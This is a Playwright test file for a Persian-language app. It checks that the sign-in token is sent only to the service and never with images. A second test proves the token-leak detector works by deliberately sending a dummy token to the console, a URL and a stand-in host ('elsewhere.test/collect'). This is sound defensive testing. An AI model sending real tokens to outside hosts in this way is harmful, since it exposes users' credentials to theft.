import { test, expect, completeProfile, serviceOrigin, onRoute, throughIntro } from './support/fixtures';
import { SecretWatch } from './support/secrets';

// The token a user gets by signing in goes to the service in the "authorization" header and nowhere
// else: not to the console, not into an address, not with a picture, not to another origin. Every
// journey is watched for this by the fixtures; these prove the watch on a real sign-in and on leaks.

test('the token from signing in through the screens is sent only to the service, and pictures go without it', async ({
  page,
  admin,
  mobile,
  secrets,
}) => {
  await admin.createUser({ mobile, ...completeProfile });
  const pictures: { url: string; authorization?: string }[] = [];
  const withToken: string[] = [];
  page.on('request', async (req) => {
    const headers = await req.allHeaders();
    if (req.resourceType() === 'image')
      pictures.push({ url: req.url(), authorization: headers.authorization });
    else if (headers.authorization) withToken.push(new URL(req.url()).origin);
  });

  await page.goto('/');
  await onRoute(page, '/intro');
  await throughIntro(page);
  await page.getByRole('button', { name: 'ورود', exact: true }).click();
  await page.getByLabel('شماره موبایل', { exact: true }).fill(mobile);
  await page.getByRole('button', { name: 'ورود', exact: true }).click();
  await onRoute(page, '/verify');
  await page.getByLabel('کد تایید را اینجا وارد کنید...').fill('12345');
  await page.getByRole('button', { name: 'ارسال', exact: true }).click();
  await onRoute(page, '/home');
  // The watch caught the token the service gave, so everything below is checked against it.
  expect(secrets.size).toBe(1);

  await page.getByRole('button', { name: 'اطلاعیه ها' }).click();
  await onRoute(page, '/messageList');
  await page.getByRole('main').getByRole('button').first().click();
  await onRoute(page, '/message');
  await page.getByRole('button', { name: 'بازگشت' }).click();
  await page.getByRole('button', { name: 'بازگشت' }).click();
  await page.getByRole('button', { name: 'ویترین' }).click();
  await onRoute(page, '/vitrin');
  await page.getByRole('main').getByRole('button').first().click();
  await onRoute(page, '/article');
  await page.getByRole('button', { name: 'بازگشت' }).click();
  await page.getByRole('button', { name: 'بازگشت' }).click();
  await page.getByRole('button', { name: 'رضایت مندی ها', exact: true }).click();
  await expect(page.getByRole('button', { name: 'بعدی' })).toBeVisible();
  const opened = page.context().waitForEvent('page');
  await page.getByRole('button', { name: 'منو' }).click();
  await page.getByRole('button', { name: 'مشاهده وبسایت', exact: true }).click();
  await (await opened).waitForLoadState();

  await expect.poll(() => pictures.filter((p) => p.url.startsWith(serviceOrigin)).length).toBeGreaterThan(3);
  expect(pictures.filter((p) => p.authorization)).toEqual([]);
  expect(withToken.length).toBeGreaterThan(0);
  expect(new Set(withToken)).toEqual(new Set([serviceOrigin]));
});

test('the watch catches a token in the console, in an address, in a header to another origin', async ({
  browser,
}) => {
  // A context of its own: the leaks here are on purpose and must not fail the journey's own watch.
  const context = await browser.newContext();
  const page = await context.newPage();
  const watch = new SecretWatch(serviceOrigin).attach(context);
  const token = 'leak-me-0123456789';
  watch.tokens.add(token);
  await page.route('http://elsewhere.test/**', (route) =>
    route.fulfill({
      status: 200,
      headers: { 'access-control-allow-origin': '*', 'access-control-allow-headers': 'authorization' },
      body: '',
    }),
  );
  await page.goto(`${serviceOrigin}/rules/privacy`);
  expect(await watch.leaks()).toEqual([]);

  await page.evaluate(async (t) => {
    await fetch('/rules/privacy', { headers: { authorization: `Bearer ${t}` } });
  }, token);
  expect(await watch.leaks(), 'the header to the service itself is allowed').toEqual([]);

  await page.evaluate(async (t) => {
    console.log(`token ${t}`);
    await fetch(`/rules/privacy?token=${t}`);
    await fetch('http://elsewhere.test/api', { headers: { authorization: `Bearer ${t}` } });
    await fetch('http://elsewhere.test/collect', { method: 'POST', body: t });
  }, token);
  await expect
    .poll(() => watch.leaks())
    .toEqual(
      expect.arrayContaining([
        'token in the console',
        `token in the address ${serviceOrigin}/rules/privacy`,
        'authorization sent to http://elsewhere.test',
        'token in a body sent to http://elsewhere.test',
      ]),
    );
  await context.close();
});
